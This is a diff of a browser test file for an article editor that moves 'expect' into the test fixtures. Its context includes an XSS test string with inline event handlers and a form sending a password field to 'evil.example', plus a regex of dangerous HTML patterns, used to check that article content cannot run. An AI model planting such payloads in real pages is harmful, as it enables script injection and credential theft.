@@ -1,4 +1,3 @@
-import { expect } from 'vitest'
 import { test } from './browser'
 
 const operator = JSON.stringify({
@@ -14,7 +13,10 @@ const hostile = `<p onclick="hit=1">文字<img src="/images/blank.png" onload="h
 <form action="https://evil.example"><input name="password"></form><custom-tag>留下</custom-tag>`
 const harmful = /on\w+=|javascript:|<(script|style|iframe|form|input)/
 
-test('nothing in an article runs, on its page, in the editor or after saving', async ({ openApp }) => {
+test('nothing in an article runs, on its page, in the editor or after saving', async ({
+  openApp,
+  expect,
+}) => {
   let saved = ''
   const phone = await openApp('/packageCustomer1/article/article-info', {
     query: { number: '1' },
@@ -43,7 +45,7 @@ test('nothing in an article runs, on its page, in the editor or after saving', a
   expect(await hit()).toBe(false)
 })
 
-test('an article is written with headings, lists, tables and links', async ({ openApp }) => {
+test('an article is written with headings, lists, tables and links', async ({ openApp, expect }) => {
   const { page } = await openApp(editor, {
     query: { executionType: '1' },
     stored: { operateEntityInfo: operator },
@@ -95,7 +97,7 @@ test('an article is written with headings, lists, tables and links', async ({ op
   await expect.poll(written).toContain('<a href="https://shop.example/a?b=1&amp;c=2">看这里</a>')
 })
 
-test('pictures of the library go where the cursor was', async ({ openApp }) => {
+test('pictures of the library go where the cursor was', async ({ openApp, expect }) => {
   const { page } = await openApp(editor, {
     query: { executionType: '1' },
     token: 'sample-13900000000',
@@ -119,7 +121,7 @@ test('pictures of the library go where the cursor was', async ({ openApp }) => {
   await expect.poll(lines).toEqual(['前', '', '', '后'])
 })
 
-test('what was written is not lost by going back, unless the user says so', async ({ openApp }) => {
+test('what was written is not lost by going back, unless the user says so', async ({ openApp, expect }) => {
   const { page, idle } = await openApp('/packageManager1/content/content', {
     token: 'sample-13900000000',
     stored: { operateEntityInfo: operator },
